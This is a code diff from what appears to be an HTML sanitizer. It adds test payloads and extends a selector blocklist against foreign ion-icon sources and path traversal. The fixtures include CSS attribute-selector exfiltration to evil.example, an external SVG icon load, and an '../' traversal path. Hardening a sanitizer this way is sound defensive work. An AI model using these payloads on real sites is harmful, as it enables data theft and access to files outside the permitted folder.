@@ -110,7 +110,8 @@ export const QUESTION_ATTACKS: Record<string, string> = {
     'a sheet that reads fields':
         '<style>input[value^=a] { background: url(https://evil.example/a) }</style><input value=a>',
     'names of the form': '<input name=attributes><input name=elements><input name=nodeName>',
-    'a foreign icon': '<ion-icon src="https://evil.example/a.svg"></ion-icon>',
+    'a foreign icon':
+        '<ion-icon src="https://evil.example/a.svg"></ion-icon><ion-icon src="/assets/a.svg"></ion-icon><ion-icon src="assets/../_fs/a.svg"></ion-icon>',
 };
 
 interface OrdinaryText {
@@ -242,7 +243,8 @@ export function findForeignParts(text: Element): string[] {
         'form, dialog, object, embed, applet, base, meta, link, frame, frameset, template, marquee, noscript, xmp, plaintext, ' +
         'animate, set, ion-modal, ion-toast, svg script, svg style, script[src], script:not([type^="math/"]), math [href], ' +
         'use[*|href]:not([*|href^="#"]), iframe:not([sandbox]), iframe[src^="/"], iframe[allow*=camera], ' +
-        'iframe[sandbox*=top-navigation], #Q, #MathJax, #cookie, img[name]';
+        'iframe[sandbox*=top-navigation], #Q, #MathJax, #cookie, img[name], ' +
+        'ion-icon[src]:not([src^="assets/"]), ion-icon[src*=".."]';
     const attributes =
         /^(on.*|srcdoc|formaction|action|form|popover.*|command.*|ping|accesskey|contenteditable|autofocus|nonce|\W.*)$/;
     const addresses = /^(href|xlink:href|src|data|data-app-url|poster)$/;
